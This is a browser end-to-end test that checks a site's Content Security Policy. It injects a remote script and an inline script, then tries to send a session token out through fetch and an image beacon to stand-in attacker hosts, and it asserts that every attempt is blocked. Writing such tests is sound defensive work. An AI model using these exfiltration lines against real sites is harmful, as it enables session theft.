import { expect, test } from './fixtures';

test('an injected script can neither load code from elsewhere nor send the session out', async ({
  page,
}) => {
  await page.goto('/');
  await expect(page.getByRole('heading', { level: 1 })).toBeVisible();

  const refused = await page.evaluate(async () => {
    const elsewhere = 'http://127.0.0.1:1';
    const violations: string[] = [];
    const seen = new Promise<void>((resolve) => {
      document.addEventListener('securitypolicyviolation', (event) => {
        violations.push(event.effectiveDirective);
        if (violations.length === 4) resolve();
      });
    });
    const script = document.createElement('script');
    script.src = `${elsewhere}/ataque.js`;
    document.head.append(script);
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true';
    document.head.append(inline);
    void fetch(`${elsewhere}/coleta`, { method: 'POST', body: 'jwt' }).catch(() => undefined);
    new Image().src = `http://ataque.exemplo.com/coleta?jwt=1`;
    await seen;
    return {
      violations: violations.sort(),
      inlineRan: (window as { inlineRan?: boolean }).inlineRan === true,
    };
  });
  expect(refused).toEqual({
    violations: ['connect-src', 'img-src', 'script-src-elem', 'script-src-elem'],
    inlineRan: false,
  });
});
